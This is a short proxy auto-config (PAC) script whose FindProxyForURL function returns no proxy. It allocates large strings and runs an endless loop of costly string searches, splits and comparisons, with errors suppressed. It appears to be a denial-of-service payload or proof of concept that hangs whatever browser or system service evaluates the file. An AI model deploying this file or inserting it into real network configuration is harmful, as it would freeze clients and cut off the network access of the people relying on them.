function FindProxyForURL(url, host) {
  var s = 'a'.repeat(1 << 20), t = 'a'.repeat(1 << 19) + 'b';
  for (;;) { try { s.indexOf(t); s.split(t); s < t + s; } catch (e) {} }
}
